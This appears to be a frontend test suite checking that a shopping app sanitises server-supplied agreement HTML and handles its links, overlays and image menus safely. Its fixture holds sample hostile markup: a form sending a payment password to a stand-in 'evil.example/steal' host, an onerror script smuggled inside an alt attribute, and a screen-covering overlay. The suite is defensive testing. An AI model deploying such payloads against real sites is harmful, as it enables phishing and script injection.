/*
 * Shows server-supplied HTML in the app and checks what it may and may not do there. Most cases
 * replace the agreement request's answer with HTML of their own before opening the screen, then
 * tap links or measure the layout; the last reads a goods description as the sandbox serves it.
 * Links are judged by their effect on three things: the address hash, the number of agreement
 * screens in the page, and the web view laid over them. Screens below the top one stay in the DOM,
 * so the locators pick the visible one where two share a route.
 */
import { afterEach, describe, expect, it } from 'vitest'
import { hasBrowser, openPhone, type Phone } from './phone'

let phone: Phone | undefined
afterEach(async () => {
  await phone?.close()
  phone = undefined
})

// An agreement text that tries to leave the app, cover it, ask for input and run code.
const HOSTILE = [
  '<p><a href="#sec2">跳到第二节</a></p>',
  '<p><a href="mailto:kefu@example.test">写信给我们</a></p>',
  '<p><a href="/pages/login/xy?type=2" target="_top">查看隐私政策</a></p>',
  '<p><a href="https://shop.example.test/page">外部页面</a></p>',
  '<div style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,.6)">覆盖层</div>',
  '<form action="https://evil.example/steal"><input name="pw" placeholder="支付密码"><button type="submit">提交</button></form>',
  '<img src="missing.png" alt="<img  onerror=window.pwned=1 //">',
  '<div style="height:2400px">正文</div>',
  '<h2 id="sec2">第二节</h2>',
  '<div style="height:1200px">后文</div>',
].join('')

async function openAgreement(): Promise<Phone> {
  // Both routes must be registered before `open`, because the screen asks for the agreement as it
  // loads. The caller stores the returned phone in the module's variable, which is how the
  // clean-up finds it.
  const opened = await openPhone()
  await opened.page.route('**/home/index/get_agreement_info', route =>
    route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 200, msg: '', data: { user_agreement: HOSTILE, privacy_agreement: '<p>隐私正文</p>' } }) }),
  )
  // Answers the outside address locally, so the web view has a page to load without the network.
  await opened.page.route('https://shop.example.test/**', route => route.fulfill({ contentType: 'text/html', body: '<p>外部页面</p>' }))
  await opened.open('pages/login/xy?type=1')
  // Once this text shows, the whole HTML has been rendered, so callers can count elements without
  // polling.
  await expect.poll(() => opened.page.locator('.rich-text').textContent()).toContain('跳到第二节')
  return opened
}

describe.runIf(hasBrowser())('server HTML', () => {
  it('stays inside its box: no overlay over the header, no form, no live handler', async () => {
    phone = await openAgreement()
    const { page } = phone
    // HOSTILE contains a form, an input and a button; none of them may be left in the rendered
    // box.
    expect(await page.locator('.rich-text :is(form, input, button, style)').count()).toBe(0)
    // Everything is measured in one call, so all rectangles belong to the same layout.
    const placement = await page.evaluate(() => {
      const box = document.querySelector('.rich-text')!.getBoundingClientRect()
      // The block itself has to survive with its text, since a missing one makes the measurement
      // below throw. Only its placement is meant to be dropped.
      const overlay = [...document.querySelectorAll<HTMLElement>('.rich-text div')].find(div => div.textContent === '覆盖层')!
      const title = document.querySelector('.navtitle-title')!.getBoundingClientRect()
      // Returns the topmost element at the middle of the title. A block fixed over the whole
      // window would be hit here instead, and `closest('.navtitle')` would then find nothing.
      const atTitle = document.elementFromPoint(title.left + title.width / 2, title.top + title.height / 2)
      const shown = overlay.getBoundingClientRect()
      return {
        position: getComputedStyle(overlay).position,
        inside: shown.top >= box.top && shown.bottom <= box.bottom && shown.left >= box.left && shown.right <= box.right,
        titleOnTop: Boolean(atTitle?.closest('.navtitle')),
      }
    })
    expect(placement).toEqual({ position: 'static', inside: true, titleOnTop: true })
    await phone.shot('rich-text-contained')
    // The picture's alt text holds a second img tag with an error handler. If that text were
    // parsed as markup again, the handler could set `pwned` to 1.
    expect(await page.evaluate(() => (window as Window & { pwned?: number }).pwned)).toBeUndefined()
  })

  it('follows the link rule: an anchor scrolls, a route opens in the app, a web address in the web view, anything else nothing', async () => {
    phone = await openAgreement()
    const { page } = phone
    const hash = () => new URL(page.url()).hash

    await page.getByText('跳到第二节').click()
    // Polled because the scroll may take time. The id "sec2" is rendered as "user-content-sec2",
    // so the link has to find the prefixed one. With a header ending at 44, a top from 44 up to
    // but not including 104 passes.
    await expect.poll(() => page.evaluate(() => {
      // at rest just below the fixed header
      const top = document.getElementById('user-content-sec2')!.getBoundingClientRect().top
      const header = document.querySelector('.navtitle-bar')!.getBoundingClientRect().bottom
      return top >= header && top < header + 60
    })).toBe(true)
    // The hash holds the app's route, so following "#sec2" must not replace it.
    expect(hash()).toBe('#/pages/login/xy?type=1')
    expect(await page.locator('[data-route="pages/login/xy"]').count()).toBe(1)

    await page.evaluate(() => window.scrollTo(0, 0))
    // This tap has no check of its own; the hash and the screen count below would show if it had
    // opened another screen.
    await page.getByText('写信给我们').click()
    await page.getByText('查看隐私政策').click()
    await expect.poll(() => page.locator('[data-route="pages/login/xy"]:visible .navtitle-title').textContent()).toBe('隐私政策')
    expect(hash()).toBe('#/pages/login/xy?type=2')
    // One screen from the start plus the privacy policy makes two: the mail link added none, and
    // the link with target "_top" opened inside the stack.
    expect(await page.locator('[data-route="pages/login/xy"]').count()).toBe(2)

    await page.goBack()
    // The first agreement must be back on top before the next tap, as both screens contain text of
    // the same route.
    await expect.poll(() => hash()).toBe('#/pages/login/xy?type=1')
    await page.getByText('外部页面').click()
    const webview = page.locator('[data-webview="rich-text-link-webview"]')
    await expect.poll(() => webview.locator('iframe').getAttribute('src')).toBe('https://shop.example.test/page')
    // The outside page is loaded in the iframe, while the app's own document stays at its address.
    expect(new URL(page.url()).origin).toBe(new URL(phone.baseUrl).origin)
    expect(await webview.locator('.app-webview-title').textContent()).toBe('外部页面')
    await phone.shot('rich-text-web-link')
    // its back control closes only the web view
    await webview.getByRole('button', { name: '返回' }).click()
    await expect.poll(() => webview.count()).toBe(0)
    expect(await page.locator('[data-route="pages/login/xy"]:visible .navtitle-title').textContent()).toBe('用户服务协议')
  })

  it('the browser back on the web view closes only the web view', async () => {
    phone = await openAgreement()
    const { page } = phone
    // the agreement once more over the first, so the back has a screen it could close
    await page.evaluate(() => (window as unknown as { qelvanoApp: { router: { navigateTo(url: string): Promise<boolean> } } }).qelvanoApp.router.navigateTo('/pages/login/xy?type=1'))
    // Both screens have the same route and hash, so their number is the only sign of one being
    // closed.
    await expect.poll(() => page.locator('[data-route="pages/login/xy"]').count()).toBe(2)
    const top = page.locator('[data-route="pages/login/xy"]:visible')
    await expect.poll(() => top.getByText('外部页面').isVisible()).toBe(true)
    await top.getByText('外部页面').click()
    const webview = page.locator('[data-webview="rich-text-link-webview"]')
    await expect.poll(() => webview.count()).toBe(1)
    await page.goBack()
    await expect.poll(() => webview.count()).toBe(0)
    // Still two, so the single back was used up by the web view and did not also reach the stack.
    expect(await page.locator('[data-route="pages/login/xy"]').count()).toBe(2)
    expect(new URL(page.url()).hash).toBe('#/pages/login/xy?type=1')
  })

  it('a link to a tab screen switches to that tab', async () => {
    phone = await openPhone()
    const { page } = phone
    // Needs a link that HOSTILE lacks, so the case answers the request itself instead of using
    // `openAgreement`.
    await page.route('**/home/index/get_agreement_info', route =>
      route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 200, msg: '', data: { user_agreement: '<p><a href="/pages/index/live">去拼团</a></p>', privacy_agreement: '' } }) }),
    )
    await phone.open('pages/login/xy?type=1')
    await page.getByText('去拼团').click()
    await expect.poll(() => new URL(page.url()).hash).toBe('#/pages/index/live')
    await expect.poll(() => page.locator('[data-route="pages/index/live"]').isVisible()).toBe(true)
  })

  it('the goods description: no text selection, no preview and no menu on its pictures', async () => {
    phone = await openPhone()
    const { page } = phone
    await phone.open('pages/placeanorder/index?id=1201')
    const description = page.locator('.gd-description .rich-text')
    const picture = description.locator('img').first()
    await expect.poll(() => picture.isVisible()).toBe(true)
    expect(await description.evaluate(el => getComputedStyle(el).userSelect)).toBe('none')
    expect(await picture.evaluate(img => {
      // The event must be cancelable for `defaultPrevented` to become true, and it bubbles so that
      // a listener on an enclosing element can handle it. Dispatch is synchronous, so the result
      // can be read at once.
      const press = new MouseEvent('contextmenu', { bubbles: true, cancelable: true })
      img.dispatchEvent(press)
      return press.defaultPrevented
    })).toBe(true)
    await picture.click()
    // Gives a preview one frame to appear; counting straight after the click could pass too early.
    await page.evaluate(() => new Promise(requestAnimationFrame))
    expect(await page.locator('.van-image-preview').count()).toBe(0)
  })
})
